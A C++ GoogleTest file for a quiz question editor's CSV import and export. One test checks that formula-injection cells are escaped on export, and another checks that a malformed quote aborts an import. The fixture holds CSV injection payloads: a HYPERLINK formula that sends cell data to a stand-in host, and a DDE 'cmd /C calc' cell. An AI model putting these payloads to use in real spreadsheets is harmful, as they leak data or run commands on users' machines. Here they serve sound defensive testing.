// SPDX-License-Identifier: GPL-3.0-or-later
// The question editor's files as a teacher meets them: what a real export holds and what an
// import takes, through the editor's own windows on the offscreen platform.

#include "UiTestSupport.h"

#include "ui/windows/QuestionEditor.h"

#include <QPointer>

#include <gmock/gmock.h>

#include <string>
#include <vector>

namespace heartpost::testing {
namespace {

using ::testing::HasSubstr;

QString Q(const std::string& path)
{
    return QString::fromStdString(path);
}

class QuizFileAccessTest : public ::testing::Test {
protected:
    QuizFileAccessTest()
        : editor(new QuestionEditor([] { return std::string("Hpt.qtn"); },
                                    [](const std::string&, const std::string&) {}, nullptr,
                                    EditorDialogs{[this](QWidget&, const QString&, const QString&,
                                                         const QString&) { return fileToOpen; },
                                                  [this](QWidget&, const QString&, const QString&,
                                                         const QString&) { return fileToSave; }}))
    {
        editor->show();
    }
    ~QuizFileAccessTest() override { delete editor.data(); }

    TempFolder folder{true};
    ModalCloser closer;
    QString fileToOpen;
    QString fileToSave;
    QPointer<QuestionEditor> editor;
};

TEST_F(QuizFileAccessTest, FormulaCellsAreExportedAsTextAndImportedAsTheyWere)
{
    const std::string csv =
        "Question,Right answer,Wrong 1,Wrong 2,Wrong 3\r\n"
        "\"=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"Click for the answer\"\")\",-5,"
        "+cmd|' /C calc'!A0,@SUM(1+1),'=marked\r\n";
    ASSERT_TRUE(editor->importSpreadsheet(Q(folder.write("sheet.csv", csv))));
    ASSERT_EQ(editor->records().size(), 1u);
    const std::vector<QuestionRecord> imported = editor->records();
    EXPECT_EQ(imported[0].lines[0],
              "=HYPERLINK(\"http://x.example/?\"&B2,\"Click for the answer\")");
    EXPECT_EQ(imported[0].lines[4], "=marked");

    ASSERT_TRUE(editor->exportSpreadsheet(Q(folder.file("out.csv"))));
    const std::string exported = folder.read("out.csv");
    EXPECT_THAT(exported, HasSubstr("\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,"));
    EXPECT_THAT(exported, HasSubstr(",'-5,'+cmd|' /C calc'!A0,'@SUM(1+1),'=marked\r\n"));
    ASSERT_TRUE(editor->importSpreadsheet(Q(folder.file("out.csv"))));
    ASSERT_EQ(editor->records().size(), 1u);
    EXPECT_EQ(editor->records()[0].lines, imported[0].lines);
    EXPECT_TRUE(closer.seen.empty());
}

TEST_F(QuizFileAccessTest, AStrayQuoteInAnImportIsNamedByItsLineAndNothingIsTaken)
{
    std::string csv = "Question,Right answer,Wrong 1,Wrong 2,Wrong 3\r\n"
                      "Which is the largest ocean?,Pacific,Atlantic,Indian,Arctic\r\n"
                      "\"Which planet is red?,Mars,Venus,Jupiter,Saturn\r\n";
    for (int i = 0; i < 1000; ++i)
        csv += "Question number " + std::to_string(i) + "?,Yes,No,Maybe,Never\r\n";
    editor->startNewQuiz();
    const std::vector<QuestionRecord> before = editor->records();
    EXPECT_FALSE(editor->importSpreadsheet(Q(folder.write("sheet.csv", csv))));
    ASSERT_EQ(closer.seen.size(), 1u);
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("Line 3 "));
    EXPECT_THAT(closer.seen[0].text.toStdString(), HasSubstr("nothing was imported"));
    EXPECT_EQ(editor->records().size(), before.size());
}

} // namespace
} // namespace heartpost::testing
